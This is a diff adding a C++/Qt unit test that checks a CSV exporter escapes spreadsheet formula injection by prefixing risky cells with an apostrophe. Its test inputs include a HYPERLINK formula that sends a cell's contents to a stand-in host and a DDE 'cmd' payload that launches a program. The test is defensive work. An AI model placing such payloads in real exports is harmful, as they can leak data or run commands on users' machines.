@@ -173,3 +173,49 @@ TEST_F(GridCsvTest, MemoryTableGridWithNumbersAsTextAndBooleans)
     ASSERT_TRUE(ExportGridToCsv(model, columns, File(), false, ";", 1));
     EXPECT_EQ(ReadAll(File()), QByteArray("Name;Betrag;Aktiv\r\nPayPal;12,500;True\r\n"));
 }
+
+TEST_F(GridCsvTest, TextThatASpreadsheetWouldTakeAsAFormulaOpensAsText)
+{
+    const struct {
+        QVariant Value;
+        QByteArray Written;
+    } cases[] = {
+        {QString("=HYPERLINK(\"http://x.example/?\"&A1;\"Rechnung\")"), "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"Rechnung\"\")\""},
+        {QString("+49 30 123456"), "\"'+49 30 123456\""},
+        {QString("-2+3+cmd|' /C calc'!A0"), "\"'-2+3+cmd|' /C calc'!A0\""},
+        {QString("@SUM(1+1)"), "\"'@SUM(1+1)\""},
+        {QString("\t=1+1"), "\"'\t=1+1\""},
+        {QString("\r=1+1"), "\"'\r=1+1\""},
+        {QString("-"), "\"'-\""},
+        // numbers, and text that only holds a formula character later on
+        {QString("-5,25"), "\"-5,25\""},
+        {QString("+3"), "\"+3\""},
+        {QString("-1.234,50"), "\"-1.234,50\""},
+        {-1.5e-7, "\"-1.5e-07\""},
+        {-42, "\"-42\""},
+        {QString("A=1+1"), "\"A=1+1\""},
+        {QString(" =1+1"), "\" =1+1\""},
+        {QString("Müller GmbH"), "\"M\xFCller GmbH\""},
+        {QString(), "\"\""},
+    };
+    for (const auto& c : cases) {
+        QStandardItemModel model(1, 1);
+        model.setHeaderData(0, Qt::Horizontal, "Firma");
+        model.setData(model.index(0, 0), c.Value);
+        QFile::remove(File());
+        ASSERT_TRUE(ExportGridToCsv(model, CsvColumnsOfModel(model), File(), false, ";", 0));
+        EXPECT_EQ(ReadAll(File()), "\"Firma\"\r\n" + c.Written + "\r\n") << c.Value.toString().toStdString();
+    }
+
+    // A column title is a cell as well (the debug window's titles come from the statement).
+    QStandardItemModel model(1, 2);
+    model.setHeaderData(0, Qt::Horizontal, "=1+1");
+    model.setHeaderData(1, Qt::Horizontal, "Betrag");
+    model.setData(model.index(0, 0), QString("=A1"));
+    model.setData(model.index(0, 1), -3.5);
+    auto columns = CsvColumnsOfModel(model);
+    columns[1].DisplayFormat = "0.00";
+    QFile::remove(File());
+    ASSERT_TRUE(ExportGridToCsv(model, columns, File(), false, ";", 1));
+    EXPECT_EQ(ReadAll(File()), QByteArray("'=1+1;Betrag\r\n'=A1;-3,50\r\n"));
+}
